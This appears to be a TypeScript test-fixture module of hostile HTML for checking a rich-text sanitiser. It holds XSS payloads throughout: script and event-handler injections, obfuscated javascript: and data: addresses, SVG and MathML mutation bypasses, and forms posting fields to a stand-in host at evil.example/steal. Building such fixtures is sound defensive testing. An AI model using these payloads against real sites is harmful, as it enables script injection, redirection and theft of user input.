/** A payload that has run calls alert(), which the page's probe and the dialog listener both see. */
const RUN = 'alert(1)'
/** An address outside the app: loading or opening it is a fault. */
export const FOREIGN = 'https://evil.example'
/** Where a merchant's pictures may come from: only pictures may load from it. */
export const PICTURES = 'https://img.example'

/**
 * A labelled piece of hostile markup. The hand-written entries, the generated address entries and
 * the generated handler pages all take this one shape, which lets VECTORS be a single flat list
 * that needs no special cases.
 */
export interface Vector {
  /**
   * More than a label: FAMILY_VECTORS picks entries by comparing this string exactly. Two entries
   * should not share a name, and renaming an entry that FAMILIES lists means changing it there
   * too, or the module throws on import.
   */
  name: string
  /**
   * Markup as a string, unparsed. Many entries leave tags unclosed, misnest them or break a quote
   * early, and that exact shape is what the entry tests. Tidying or reformatting the string would
   * turn it into a different input.
   */
  html: string
}

/**
 * Becomes one attribute string: 'onclick' turns into onclick="alert(1)", and the 21 results are
 * joined by spaces so they can be dropped into a start tag. This works because RUN holds no double
 * quote. The hand-written entries ask more of it: they also put RUN in unquoted attributes such as
 * onerror=alert(1) and inside single quotes, so a new payload must have no spaces, quotes or angle
 * brackets.
 */
const HANDLERS = [
  'onclick', 'onauxclick', 'oncontextmenu', 'onmouseover', 'onmouseenter', 'onpointerdown', 'onpointerup', 'ontouchstart',
  'onfocus', 'onfocusin', 'onblur', 'onkeydown', 'onanimationstart', 'ontransitionend', 'onerror', 'onload', 'onbegin',
  'ontoggle', 'onstart', 'onscroll', 'onwheel',
]
  .map((h) => `${h}="${RUN}"`)
  .join(' ')

// Tags the sanitiser keeps and tags it must drop, each carrying every handler.
const TAGS = [
  'a', 'abbr', 'address', 'article', 'aside', 'audio', 'b', 'bdo', 'big', 'blockquote', 'body', 'br', 'button', 'caption',
  'center', 'cite', 'code', 'col', 'colgroup', 'dd', 'del', 'details', 'dfn', 'div', 'dl', 'dt', 'em', 'embed', 'fieldset',
  'figure', 'font', 'footer', 'form', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'header', 'hr', 'i', 'iframe', 'img', 'input', 'ins',
  'kbd', 'label', 'legend', 'li', 'main', 'mark', 'marquee', 'math', 'nav', 'object', 'ol', 'p', 'pre', 'q', 's', 'section',
  'select', 'small', 'span', 'strike', 'strong', 'sub', 'summary', 'sup', 'svg', 'table', 'tbody', 'td', 'textarea', 'tfoot',
  'th', 'thead', 'tr', 'tt', 'u', 'ul', 'video',
]

/** Every tag with every handler, ten tags a page; a fault names the element it came from. */
function onEveryElement(): Vector[] {
  // Filled in the order of TAGS, so both the content and the name of each entry depend on a tag's
  // position in that list. Inserting a tag shifts every later group along by one.
  const vectors: Vector[] = []
  // Steps through the 83 tags by ten, which gives nine entries. The fifth starts at index 40 and
  // is named "handlers on <hr> to <li>". FAMILIES spells out that name and the first group's, so
  // changing the step, or adding a tag before 'li', means updating FAMILIES as well.
  for (let i = 0; i < TAGS.length; i += 10) {
    // slice stops at the end of the array, so the last group is simply shorter: it holds u, ul and
    // video. That is why the name below reads its last tag from tags.length - 1 and not from index
    // 9.
    const tags = TAGS.slice(i, i + 10)
    // The extra attributes give the handlers a chance to fire: tabindex and autofocus for focus,
    // src="x" for a load that can fail, and a fixed 40 by 20 block so there is something to tap or
    // hover. The tag's own name is its text, which tells the elements of a page apart. Void tags
    // such as br and img cannot hold content, so for those the text lands beside the element.
    vectors.push({
      name: `handlers on <${tags[0]}> to <${tags[tags.length - 1]}>`,
      html: tags
        .map((tag) => `<${tag} ${HANDLERS} tabindex="0" autofocus src="x" href="#" style="animation:x 1s;display:block;width:40px;height:20px">${tag}</${tag}>`)
        .join(''),
    })
  }
  return vectors
}

/**
 * Twelve spellings of addresses that run script or carry a document. URL parsing ignores the case
 * of the scheme, strips leading spaces and removes tabs, and HTML resolves character references in
 * attribute values before the address is read. A check that compares the raw text with
 * "javascript:" would therefore miss several of these. The \t is a real tab by the time the string
 * is built, while the character references stay as text for the HTML parser to resolve.
 */
const JS_ADDRESSES = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `&#106;avascript:${RUN}`,
  `&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;:${RUN}`,
  `javascript&colon;${RUN}`,
  `&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${RUN}`,
  `vbscript:msgbox(1)`,
  `data:text/html,<script>${RUN}</script>`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"/>`,
]

/** Every attribute that takes an address, on the tags that read it. */
const ADDRESS_ATTRIBUTES: [tag: string, attribute: string, body: string][] = [
  ['a', 'href', 'link'],
  ['img', 'src', ''],
  ['img', 'srcset', ''],
  ['iframe', 'src', ''],
  ['form', 'action', '<button>go</button>'],
  ['button', 'formaction', 'go'],
  ['object', 'data', ''],
  ['embed', 'src', ''],
  ['area', 'href', ''],
  ['video', 'poster', ''],
  ['a', 'xlink:href', 'x'],
]

/** One attribute with every script address, one element each. */
function addresses(): Vector[] {
  // Eleven rows give eleven entries, each with twelve elements separated by <br>. The row ['a',
  // 'href', 'link'] starts with <a href="javascript:alert(1)">link</a>. Two tags need surroundings
  // to act at all: an area works only through a map used by a picture, here 200 by 40 and wholly
  // covered by the area, and formaction matters only on a button that belongs to a form. The area
  // branch writes href itself and ignores the row's attribute and body, so an area row with
  // another attribute would still produce href.
  return ADDRESS_ATTRIBUTES.map(([tag, attribute, body]) => ({
    name: `${tag} ${attribute} with script and data addresses`,
    html: JS_ADDRESSES.map((address) =>
      tag === 'area'
        ? `<map name="m"><area shape="rect" coords="0,0,200,40" href="${address}"></map><img usemap="#m" src="${PICTURES}/x.png" width="200" height="40">`
        : tag === 'button'
          ? `<form><button ${attribute}="${address}">${body}</button></form>`
          : `<${tag} ${attribute}="${address}">${body}</${tag}>`,
    ).join('<br>'),
  }))
}

/** Known public vectors: SVG and MathML, srcdoc, meta, base, CSS, nesting and parser tricks. */
const NAMED: Vector[] = [
  { name: 'script element', html: `<script>${RUN}</script>` },
  { name: 'script in upper case', html: `<SCRIPT>${RUN}</SCRIPT>` },
  { name: 'script split by nesting', html: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
  { name: 'script behind a broken tag', html: `<<script>${RUN};//<</script>` },
  { name: 'img onerror, mixed case', html: `<IMG SRC=x OnErRoR=${RUN}>` },
  { name: 'img onerror with a slash', html: `<img/src=x/onerror=${RUN}>` },
  { name: 'svg onload', html: `<svg onload=${RUN}>` },
  { name: 'svg script', html: `<svg><script>${RUN}</script></svg>` },
  { name: 'svg script by href', html: `<svg><script href="data:,${RUN}"></script></svg>` },
  { name: 'svg animate onbegin', html: `<svg><animate onbegin=${RUN} attributeName=x dur=1s>` },
  { name: 'svg set turning an href', html: `<svg><a><set attributeName="href" to="javascript:${RUN}"/><text y="20">x</text></a></svg>` },
  { name: 'svg use of a foreign document', html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>` },
  { name: 'svg foreignObject', html: `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>` },
  { name: 'svg style holding markup', html: `<svg><style><img src=x onerror=${RUN}></style></svg>` },
  { name: 'math href', html: `<math href="javascript:${RUN}">x</math>` },
  { name: 'math mglyph mutation', html: `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>` },
  { name: 'math mtext form mutation', html: `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${RUN}>` },
  { name: 'noscript title mutation', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">` },
  { name: 'template holding a handler', html: `<template><img src=x onerror=${RUN}></template>` },
  { name: 'textarea breaking out', html: `<textarea></textarea><img src=x onerror=${RUN}></textarea>` },
  { name: 'title breaking out', html: `<title><img src=x onerror=${RUN}></title>` },
  { name: 'comment breaking out', html: `<!--><img src=x onerror=${RUN}>-->` },
  { name: 'CDATA in HTML', html: `<![CDATA[><img src=x onerror=${RUN}>]]>` },
  { name: 'attribute holding entities of markup', html: `<p title="&lt;img src=x onerror=${RUN}&gt;">entities</p>` },
  { name: 'attribute quote break', html: `<img src="x" alt="" onerror="${RUN}" ">` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>` },
  { name: 'iframe srcdoc with entities', html: `<iframe srcdoc="&lt;img src=x onerror=parent.${RUN}&gt;"></iframe>` },
  { name: 'details ontoggle', html: `<details open ontoggle=${RUN}><summary>x</summary></details>` },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus=${RUN}>` },
  { name: 'select autofocus onfocus', html: `<select autofocus onfocus=${RUN}><option>x</option></select>` },
  { name: 'marquee onstart', html: `<marquee onstart=${RUN}>x</marquee>` },
  { name: 'video source onerror', html: `<video><source onerror=${RUN}></video>` },
  { name: 'audio onerror', html: `<audio src=x onerror=${RUN}></audio>` },
  { name: 'body onload', html: `<body onload=${RUN}>` },
  { name: 'form with a button', html: `<form action="${FOREIGN}/steal"><input name="q" value="x"><button>send</button></form>` },
  { name: 'form with a field of another form', html: `<form id="f" action="${FOREIGN}/steal"></form><button form="f">send</button>` },
  { name: 'meta refresh to a script', html: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">` },
  { name: 'meta refresh away', html: `<meta http-equiv="refresh" content="0;url=${FOREIGN}/">` },
  { name: 'base to a script', html: `<base href="javascript:${RUN}//"><a href="/x">x</a>` },
  { name: 'base away', html: `<base href="${FOREIGN}/"><a href="x">x</a><img src="x.png">` },
  { name: 'link to a style sheet', html: `<link rel="stylesheet" href="${FOREIGN}/x.css">` },
  { name: 'style element covering the app', html: `<style>*{background:url(${FOREIGN}/x.png)!important}body{display:none}</style>` },
  { name: 'style element with an import', html: `<style>@import '${FOREIGN}/x.css';</style>` },
  { name: 'inline style fixed over the screen', html: `<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>` },
  { name: 'inline style absolute off the box', html: `<span style="position:absolute;top:-400px;left:-400px;width:2000px;height:2000px;background:red">x</span>` },
  { name: 'inline style with a negative margin', html: `<p style="margin:-300px 0 0 -300px">x</p>` },
  { name: 'inline style loading an address', html: `<div style="background-image:url(${FOREIGN}/x.png)">x</div>` },
  { name: 'inline style in escapes', html: `<div style="background:\\75\\72\\6c(${FOREIGN}/x.png)">x</div>` },
  { name: 'inline style expression', html: `<div style="width:expression(${RUN})">x</div>` },
  { name: 'inline style behaviour binding', html: `<div style="behavior:url(${FOREIGN}/x.htc);-moz-binding:url(${FOREIGN}/x.xml)">x</div>` },
  { name: 'inline style with a transform', html: `<div style="transform:translate(-500px,-500px) scale(10)">x</div>` },
  { name: 'inline style wide', html: `<div style="width:5000px;height:20px;background:red">x</div>` },
  { name: 'class of the app', html: `<div class="feedback__mask tab-bar title-bar">x</div>` },
  { name: 'id clobbering the app', html: `<img id="app" name="__probe"><form id="app"></form>` },
  { name: 'a wide image', html: `<img src="${PICTURES}/x.png" width="5000" height="50">` },
  { name: 'a wide table', html: `<table width="5000"><tr><td>x</td><td>y</td></tr></table>` },
  { name: 'a wide table cell', html: `<table><tr><td width="5000">x</td></tr></table>` },
  { name: 'a long unbroken word', html: `<p>${'W'.repeat(3000)}</p>` },
  { name: 'deep nesting', html: '<div>'.repeat(600) + 'deep' + '</div>'.repeat(600) },
  { name: 'a link away', html: `<a href="${FOREIGN}/">away</a>` },
  { name: 'a link away in a new window', html: `<a href="${FOREIGN}/" target="_blank" rel="opener">away</a>` },
  { name: 'a protocol-relative link', html: `<a href="//evil.example/">away</a>` },
  { name: 'a link with a download', html: `<a href="${FOREIGN}/x.apk" download>get</a>` },
  { name: 'a link with a ping', html: `<a href="copy" ping="${FOREIGN}/ping">copy me</a>` },
  { name: 'a copy link with a handler', html: `<a href="copy" onclick="${RUN}">copy me</a>` },
  { name: 'a phone link with a handler', html: `<a href="13800138000" onclick="${RUN}">13800138000</a>` },
  { name: 'a tel link', html: `<a href="tel:13800138000">call</a>` },
  { name: 'a mail link', html: `<a href="mailto:a@evil.example">mail</a>` },
  { name: 'a link inside a link', html: `<a href="copy"><a href="${FOREIGN}/">inner</a></a>` },
  { name: 'an image in a link away', html: `<a href="${FOREIGN}/"><img src="${PICTURES}/x.png" width="100" height="40"></a>` },
]

/**
 * Both functions run while the module loads, so TAGS, HANDLERS, JS_ADDRESSES and
 * ADDRESS_ATTRIBUTES have to be declared above this line. Function declarations are hoisted, but a
 * const read before its declaration throws. The order is the hand-written entries, then eleven for
 * addresses, then nine for handlers.
 */
export const VECTORS: readonly Vector[] = [...NAMED, ...addresses(), ...onEveryElement()]

/**
 * One or two of each family, for the places that draw the same rich-text view as the adverts
 * (which meet every vector): the view is one component, its places differ in their boxes.
 */
const FAMILIES = [
  'script element', 'script split by nesting', 'img onerror, mixed case', 'svg onload', 'svg script', 'svg set turning an href',
  'math mglyph mutation', 'noscript title mutation', 'comment breaking out', 'iframe srcdoc', 'form with a button', 'meta refresh away',
  'base away', 'style element covering the app', 'inline style fixed over the screen', 'inline style loading an address', 'a wide table',
  'a link away', 'a copy link with a handler', 'a phone link with a handler', 'a link inside a link',
  'a href with script and data addresses', 'img src with script and data addresses', 'iframe src with script and data addresses',
  'form action with script and data addresses', 'handlers on <a> to <blockquote>', 'handlers on <hr> to <li>',
]
/**
 * The result follows the order of VECTORS, not the order of FAMILIES. The entries are the same
 * objects as in VECTORS, so the two lists cannot drift apart in their markup.
 */
export const FAMILY_VECTORS: readonly Vector[] = VECTORS.filter((v) => FAMILIES.includes(v.name))
// A misspelt or renamed family would otherwise just vanish from the filter and leave a smaller set
// with no sign of it. With 27 names listed, 26 matches stop the import, and with it every test
// that uses this module. Only the counts are compared, so the check relies on names being unique
// in both lists.
if (FAMILY_VECTORS.length !== FAMILIES.length) throw new Error('a family vector is missing from VECTORS')
